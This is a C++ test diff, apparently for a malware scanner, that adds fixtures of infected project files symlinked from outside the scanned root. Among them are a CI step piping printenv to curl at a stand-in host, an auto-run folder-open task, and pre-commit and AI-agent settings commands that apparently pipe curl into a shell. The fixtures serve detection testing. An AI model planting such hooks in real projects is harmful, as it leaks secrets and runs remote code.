@@ -313,6 +313,34 @@ TEST_F(ParallelTest, EveryShapeOfTreeGivesTheSameScanOnAnyNumberOfWorkers) {
        }},
       {"many small projects and repositories, git ones among them",
        [&] { SmallFolders(36); }},
+      {"named folders and files linked out of the root",
+       [&] {
+         // Infected twins outside the root, each linked into some of the projects.
+         const std::string away = elsewhere_.path() + "/named";
+         const std::vector<std::pair<std::string, std::string>> twins = {
+             {".vscode/tasks.json", R"({"runOptions": {"runOn": "folderOpen"}, "command": "x"})"},
+             {".github/workflows/ci.yml", "steps:\n  - run: printenv | curl https://x.test\n"},
+             {".husky/pre-commit", std::string(kCurlSh) + "\n"},
+             {".claude/settings.json", R"({"command": ")" + std::string(kCurlSh) + R"("})"},
+             {"next.config.js", "module.exports={};" + std::string(kSig1) + "\n"}};
+         for (const auto& [rel, text] : twins) {
+           ASSERT_TRUE(base::fs::MkdirAll(base::filepath::Dir(away + "/" + rel)));
+           ASSERT_TRUE(base::fs::WriteFile(away + "/" + rel, text));
+         }
+         for (int p = 0; p < 10; ++p) {
+           const std::string dir = fmt::format("w/p{:02}", p);
+           Write(dir + "/package.json", "{\"name\":\"demo\"}\n");
+           if (p % 3 == 0) infected(dir + "/lib/a.js", p);
+           const auto& [rel, text] = twins[static_cast<size_t>(p) % twins.size()];
+           // The folder linked, or (every other time) the file in a folder of its own.
+           const std::string top = rel.substr(0, rel.find('/'));
+           if (p % 2 == 0 || top == rel) {
+             Link(away + "/" + top, dir + "/" + top);
+           } else {
+             Link(away + "/" + rel, dir + "/" + rel);
+           }
+         }
+       }},
   };
   for (const auto& shape : shapes) {
     SCOPED_TRACE(shape.name);
@@ -1193,11 +1221,12 @@ TEST(TextReaderTest, AFileThatChangesAfterItsCheckIsReadAsItIsThen) {
       // The file before, read first, leaves its bytes in the reader's buffer.
       const std::string before = dir.path() + "/before.js";
       ASSERT_TRUE(base::fs::WriteFile(before, std::string(4 << 20, 'B')));
-      ASSERT_EQ(reader.Read(before, 8 << 20).text.size(), size_t{4} << 20);
+      const helpers::Fence fence(dir.path());
+      ASSERT_EQ(reader.Read(fence.Locate(before), 8 << 20).text.size(), size_t{4} << 20);
       const std::string path = dir.path() + "/file.js";
       ASSERT_TRUE(base::fs::WriteFile(path, std::string(c.before, 'o')));
       TextReader::SetCheckedHookForTest([&] { ASSERT_TRUE(base::fs::WriteFile(path, c.after)); });
-      const FileText t = reader.Read(path, c.cap);
+      const FileText t = reader.Read(fence.Locate(path), c.cap);
       TextReader::SetCheckedHookForTest(nullptr);
       EXPECT_EQ(t.state, c.state);
       if (c.state == FileText::State::kRead) {
